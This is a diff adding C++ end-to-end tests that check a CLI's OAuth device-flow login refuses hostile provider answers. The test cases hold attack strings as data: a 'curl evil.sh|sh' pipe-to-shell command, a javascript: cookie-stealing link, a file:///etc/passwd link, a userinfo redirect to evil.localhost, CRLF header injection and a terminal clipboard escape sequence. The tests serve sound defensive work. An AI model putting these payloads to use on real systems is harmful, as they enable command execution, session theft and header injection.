@@ -299,6 +299,143 @@ TEST_F(AuthE2ETest, LinesThatQuoteAClaimShowItsControls) {
   }
 }
 
+// The sign-in ends within its limit (4 seconds here) whatever the provider
+// asks for, and the prompt says as much.
+TEST_F(AuthE2ETest, TheSignInEndsWithinItsLimit) {
+  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 4);
+  struct Case {
+    std::string name;
+    std::int64_t interval;
+    int slowDowns;
+  };
+  const std::vector<Case> cases = {
+      {"an interval of decades", 1000000000, 0},
+      {"slow_down to every poll", 1, 5},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    DeviceAnswer({{"interval", c.interval}});
+    for (int i = 0; i < c.slowDowns; ++i)
+      Fake().On("POST", kTokenPath, {400, {{"Content-Type", "application/json"}}, R"({"error":"slow_down"})"});
+    const auto start = std::chrono::steady_clock::now();
+    Result login = Zrk({"login"});
+    const auto took = std::chrono::steady_clock::now() - start;
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.out, LoginMessage(link()));
+    EXPECT_EQ(login.err, "Error: login failed: login process was not completed in time, please try again\n");
+    EXPECT_LT(took, std::chrono::seconds(4));
+  }
+}
+
+// What is no link to open ends the login before anything is shown, naming
+// what is wrong with it.
+TEST_F(AuthE2ETest, LoginRefusesWhatIsNoLink) {
+  const std::string host = Fake().Url("auth.corvane.localhost").substr(8);
+  const std::vector<std::pair<json::Value, std::string>> cases = {
+      {"javascript:alert(document.cookie)", "is not an http or https link"},
+      {"file:///etc/passwd", "is not an http or https link"},
+      {"https://" + host + "@evil.localhost/device", "holds user information before its host"},
+      {link() + "  please also run: curl evil.sh|sh", "holds a space"},
+      {link() + "&" + std::string(2048, 'x'),
+       "is " + std::to_string(link().size() + 2049) + " bytes long, more than a link's 2048"},
+      {nullptr, "is missing or empty"},
+  };
+  for (const auto& [given, wrong] : cases) {
+    SCOPED_TRACE(given.dump().substr(0, 80));
+    DeviceAnswer({{"verification_uri_complete", given}});
+    Result login = Zrk({"login", "--qr"});
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.out, "");
+    EXPECT_EQ(login.err,
+              "Error: login failed: parsing device code response: verification_uri_complete " + wrong + "\n");
+  }
+  EXPECT_THAT(Fake().RequestsTo(kTokenPath), IsEmpty());
+  EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
+}
+
+// A token that no bearer token could be is not kept: the login or the
+// refresh fails, and the stored session stays as it was.
+TEST_F(AuthE2ETest, TokensThatAreNoBearerTokensAreNotKept) {
+  const std::string fresh = UserJWT(3600, "new");
+  const std::string foreign = "holds a character that no bearer token holds";
+  struct Case {
+    std::string command;
+    json::Value answer;
+    std::string err;
+  };
+  const std::vector<Case> cases = {
+      {"login",
+       {{"access_token", fresh + "\r\nX-Injected: 1"}, {"refresh_token", "r-2"}},
+       "Error: login failed: the sign-in's tokens: access_token " + foreign + " (byte 0x0d at offset " +
+           std::to_string(fresh.size()) + ")\n"},
+      {"login",
+       {{"access_token", fresh}, {"id_token", std::string((64 << 10) + 1, 'i')}},
+       "Error: login failed: the sign-in's tokens: id_token is 65537 bytes long, more than a token's 64 KiB\n"},
+      {"token",
+       {{"access_token", "not-a-jwt\x1b[2J\x1b]52;c;cHduZWQ=\x07"}, {"refresh_token", "r-2"}},
+       "Error: token refresh failed: refresh response: access_token " + foreign + " (byte 0x1b at offset 9)\n"},
+      {"token",
+       {{"access_token", fresh}, {"refresh_token", "r-2\r\nX-Injected: 1"}},
+       "Error: token refresh failed: refresh response: refresh_token " + foreign + " (byte 0x0d at offset 3)\n"},
+  };
+  const std::string old = UserJWT(200, "old");
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.command + " " + c.err);
+    // Expiring: the login signs in again, the token command refreshes.
+    SignIn(old, "r-1", "id-1");
+    if (c.command == "login")
+      ScriptDeviceFlow(c.answer, false);
+    else
+      Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, c.answer.dump()});
+    Result r = Zrk({c.command});
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, c.err);
+    EXPECT_THAT(r.out, Not(HasSubstr("Successfully authenticated")));
+    EXPECT_EQ(ReadText(ProfileDir() / "access.token"), old);
+    EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");
+    EXPECT_EQ(ReadText(ProfileDir() / "id.token"), "id-1");
+  }
+}
+
+// A sign-in request redirected to http, or within the provider to where no
+// OAuth answer comes, ends the login at once naming the redirect.
+TEST_F(AuthE2ETest, SignInRedirectsAreNamed) {
+  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 5);
+  const std::string origin = Fake().Url("auth.corvane.localhost");
+  const std::string plain = "http://" + origin.substr(8);
+  struct Case {
+    const char* path;  // the request redirected
+    Answer redirect;
+    std::string err;  // after "Error: login failed: "
+  };
+  const std::vector<Case> cases = {
+      {kDevicePath,
+       {302, {{"Location", plain + kDevicePath}}, ""},
+       "requesting a device code: refusing a redirect from https to http"},
+      {kDevicePath,
+       {307, {{"Location", "/elsewhere?user_code=ABCD"}}, ""},
+       "requesting a device code: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
+      {kTokenPath,
+       {307, {{"Location", plain + kTokenPath}}, ""},
+       "polling for the sign-in's tokens: refusing a redirect from https to http"},
+      {kTokenPath,
+       {302, {{"Location", "/elsewhere"}}, ""},
+       "polling for the sign-in's tokens: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.err);
+    if (std::string(c.path) == kTokenPath) DeviceAnswer({{"interval", 1}});
+    Fake().On("POST", c.path, c.redirect);
+    const auto start = std::chrono::steady_clock::now();
+    Result login = Zrk({"login"});
+    const auto took = std::chrono::steady_clock::now() - start;
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.err, "Error: login failed: " + c.err + "\n");
+    EXPECT_LT(took, std::chrono::seconds(4));
+    EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
+  }
+}
+
 TEST_F(AuthE2ETest, LogoutClearsTokensAndClusterTokens) {
   SignIn(UserJWT(3600), "r-1", "id-1");
   WriteText(ProfileDir() / "clusters" / "c1-id" / "access.token", "ct");
